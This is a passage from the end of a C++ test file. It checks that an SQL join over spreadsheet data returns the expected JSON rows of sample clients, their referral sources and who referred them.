                                  "i.id = c.indicado_por ORDER BY c.nome"),
            Json::parse(R"([{"nome":"Ana Souza","origem":"Instagram","quem":null},
                            {"nome":"Beto Lima","origem":"Indicação","quem":"Ana Souza"},
                            {"nome":"Caio Reis","origem":"","quem":null}])"));
}

}  // namespace teste_planilha_xlsx
